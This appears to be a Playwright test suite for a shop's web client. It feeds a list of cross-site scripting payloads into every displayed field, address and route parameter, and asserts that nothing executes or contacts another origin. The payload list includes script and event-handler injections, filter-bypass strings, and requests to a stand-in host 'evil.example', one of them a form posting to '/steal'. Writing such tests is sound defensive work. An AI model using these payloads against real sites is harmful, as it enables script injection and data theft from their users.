// Hostile content in every field the client shows: markup fields (goods description, article content, help
// document, release notes, `address_info`) and text fields get script tags, event handlers, javascript:
// links, SVG and malformed markup. No script may run, no dialog open, no request leave for another origin.
//
// The shop's own content (goods, articles, help, adverts, release notes) has no route or command to edit it,
// so every answer of the reference server is poisoned on its way to the page; what a member writes himself
// (addresses) goes into the server's data through its own API. Each case visits a route of the route table,
// so a page added later is covered as soon as it is in the table.
import { expect, test, type APIRequestContext, type Page } from '@playwright/test'
import { logIn, openApp, registerAndLogin, type Account } from './helpers'
import { readRoutePages, routeNames, type RoutePage } from './helpers/routePages'

const FOREIGN = 'https://evil.example'

// Malformed markup last: an unclosed element may swallow what follows it.
const payloads = [
  `<img src="${FOREIGN}/pixel.png">`,
  `<img srcset="${FOREIGN}/pixel-2x.png 2x">`,
  `<style>@import url("${FOREIGN}/sheet.css");</style>`,
  `<p style="background:url(${FOREIGN}/bg.png)">背景</p>`,
  `<object data="${FOREIGN}/x.swf"></object><embed src="${FOREIGN}/x.swf">`,
  `<form action="${FOREIGN}/steal"><button>提交</button></form>`,
  '<meta http-equiv="refresh" content="0;url=javascript:alert(\'meta\')">',
  '<script>alert("script")</script>',
  '<img src=x onerror=alert("img-onerror")>',
  '<svg onload=alert("svg-onload")><circle r="5"/></svg>',
  '<svg><script>alert("svg-script")</script><a xlink:href="javascript:alert(\'svg-link\')"><text y="20">茶</text></a></svg>',
  '<a href="javascript:alert(\'js-link\')">点我</a>',
  '<a href=" JaVaScRiPt:alert(\'spaced-link\')">点我</a>',
  '<iframe src="javascript:alert(\'iframe\')"></iframe>',
  '<details open ontoggle=alert("ontoggle")><summary>茶</summary></details>',
  '<body onload=alert("body")>',
  '<video><source onerror=alert("video")></video>',
  '"><img src=x onerror=alert("attribute-break")>',
  '</textarea></title><script>alert("closing-tags")</script>',
  '<scr<script>ipt>alert("nested")</script>',
  '<!--<img src="--><img src=x onerror=alert("comment")//">',
  '<img src="x` `<script>alert(\'backtick\')</script>"` `>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert("mxss")>',
]
const allPayloads = payloads.join('\n')

/** The fields the client shows as markup; every other text field is shown as text. */
const markupFields = new Set(['description', 'content', 'updateInfo', 'update_info', 'address_info'])
/** Fields that are no text to show: ids, keys, times, addresses of pictures and pages. */
const notShown = /(^id$|_id$|token|time$|url$|image$|^pic|pic$|img|path$|^src$|attr_value_items|status|type$)/i

let shown = 0
/** Every shown text of an answer replaced by a payload, every markup field by all of them. */
function poison(value: unknown, key = ''): unknown {
  if (Array.isArray(value)) return value.map((v) => poison(v, key))
  if (value !== null && typeof value === 'object')
    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, poison(v, k)]))
  if (typeof value !== 'string' || notShown.test(key) || /^-?\d+(\.\d+)?$/.test(value)) return value
  if (markupFields.has(key)) return allPayloads
  return payloads[shown++ % payloads.length] + value
}

interface Watch {
  dialogs: string[]
  foreign: string[]
}

/** Records dialogs (and closes them) and blocks and records every request for another origin. */
async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { dialogs: [], foreign: [] }
  const base = new URL(test.info().project.use.baseURL!).origin
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message())
    void dialog.dismiss()
  })
  await page.context().route(
    (url) => url.origin !== base && url.protocol !== 'data:' && url.protocol !== 'blob:',
    (route) => {
      seen.foreign.push(route.request().url())
      return route.abort()
    },
  )
  return seen
}

/** Every answer of the shop server reaches the page poisoned. */
async function poisonAnswers(page: Page): Promise<void> {
  const api = new URL('api/', test.info().project.use.baseURL!).href
  await page.route(
    (url) => url.href.startsWith(api),
    async (route) => {
      const reply = await route.fetch()
      const body = await reply.json().catch(() => undefined)
      if (!body || typeof body !== 'object') return route.fulfill({ response: reply })
      return route.fulfill({ response: reply, json: { ...body, data: poison(body.data) } })
    },
  )
}

/** Markup that could still run: handler attributes, javascript: addresses, frames and scripts in the page. */
function runnableMarkup(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const found: string[] = []
    for (const el of document.querySelectorAll('body *')) {
      for (const attr of el.attributes) {
        if (/^on/i.test(attr.name)) found.push(`${el.tagName} ${attr.name}`)
        if (/^\s*javascript:/i.test(attr.value)) found.push(`${el.tagName} ${attr.name}=${attr.value}`)
      }
      if (el.matches('iframe, frame, object, embed, .app-frame script, .rich-text :is(meta, form, style)')) found.push(el.tagName)
    }
    return found
  })
}

async function expectNothingRan(page: Page, seen: Watch): Promise<void> {
  // taps on what the page shows as links, in case one slipped through
  for (const link of await page.locator('.rich-text a').all()) await link.click({ force: true, timeout: 1000 }).catch(() => undefined)
  await page.waitForTimeout(300)
  expect(seen.dialogs, 'dialogs opened').toEqual([])
  expect(seen.foreign, 'requests to another origin').toEqual([])
  expect(await runnableMarkup(page), 'runnable markup in the page').toEqual([])
}

let member: Account
let pages: RoutePage[]

test.beforeAll(async ({ playwright }, info) => {
  ({ member, pages } = await readRoutePages(playwright.request, info.project.use.baseURL))
})

/** What a page shows beyond its first screen: the goods page's popup and reviews. */
const uncover: Record<string, (page: Page) => Promise<void>> = {
  goodsDetail: async (page) => {
    await page.getByRole('tab', { name: /商品评价/ }).click()
    await page.locator('.gd-footer').getByText('立即购买').click()
    await expect(page.locator('.sku-pop')).toBeVisible()
  },
}

for (const name of routeNames) {
  test(`${name} with hostile answers runs nothing, opens no dialog and asks no other origin`, async ({ page }) => {
    const route = pages.find((p) => p.name === name)!
    const seen = await watch(page)
    await poisonAnswers(page)
    if (route.member) await logIn(page, member)
    await openApp(page, route.address)
    await uncover[name]?.(page)
    await page.mouse.wheel(0, 4000)
    await expectNothingRan(page, seen)
  })
}

test('the Android shell start, with its release notes, runs nothing from hostile answers', async ({ page }) => {
  const seen = await watch(page)
  await poisonAnswers(page)
  // a newer package is offered, so that its release notes are shown
  await page.route('**/api/index/getAppVersionInfo*', (route) =>
    route.fulfill({
      json: {
        code: 0,
        message: 'success',
        data: { success: true, android: { newVersion: '99.0.0', url: '/app.apk', updateInfo: allPayloads, isNecessary: false } },
      },
    }),
  )
  await openApp(page, '', 'shell=android')
  await page.waitForTimeout(1000)
  await expectNothingRan(page, seen)
})

const text = (i: number) => payloads[i % payloads.length]

/** A member's own address written with payloads, as the shop stores it. */
async function hostileAddress(request: APIRequestContext, account: Account): Promise<number> {
  const ask = async (path: string, form: Record<string, string>) => {
    const reply = await request.post('/api/' + path, { form: { ...form, token: account.token }, headers: { Authorization: account.token } })
    return ((await reply.json()) as { data: unknown }).data
  }
  const first = (list: unknown) => (list as Record<string, number>[])[0]
  const province = first(await ask('index/getprovince', {})).province_id
  const city = first(await ask('index/getCity', { province_id: String(province) })).city_id
  const district = first(await ask('index/getDistrict', { city_id: String(city) })).district_id
  await ask('member/addmemberaddress', {
    consigner: '<img src=x onerror=alert(1)>'.slice(0, 30),
    mobile: '13800000000',
    province: String(province),
    city: String(city),
    district: String(district),
    address: payloads.slice(0, 4).join('').slice(0, 120),
  })
  const list = (await ask('member/getmemberaddresslist', {})) as { data: { id: number }[] }
  return list.data[0].id
}

test('a member’s own hostile address runs nothing on the address pages', async ({ page, request }) => {
  const account = await registerAndLogin(request)
  const id = await hostileAddress(request, account)
  const seen = await watch(page)
  await logIn(page, account)
  await openApp(page, '#/addressList')
  await expectNothingRan(page, seen)
  await openApp(page, `#/addAddress?id=${id}&address_info=${encodeURIComponent(allPayloads)}`)
  await expectNothingRan(page, seen)
})

test.describe('hostile route parameters', () => {
  for (const [what, address] of [
    ['a search keyword', `#/searchResult?keywords=${encodeURIComponent(text(8))}`],
    ['a category', `#/goodsList?cid=${encodeURIComponent(text(11))}`],
    ['a goods id', `#/goodsDetail?id=${encodeURIComponent(text(9))}`],
  ]) {
    test(`${what} runs nothing`, async ({ page }) => {
      const seen = await watch(page)
      await openApp(page, address)
      await expectNothingRan(page, seen)
    })
  }
})
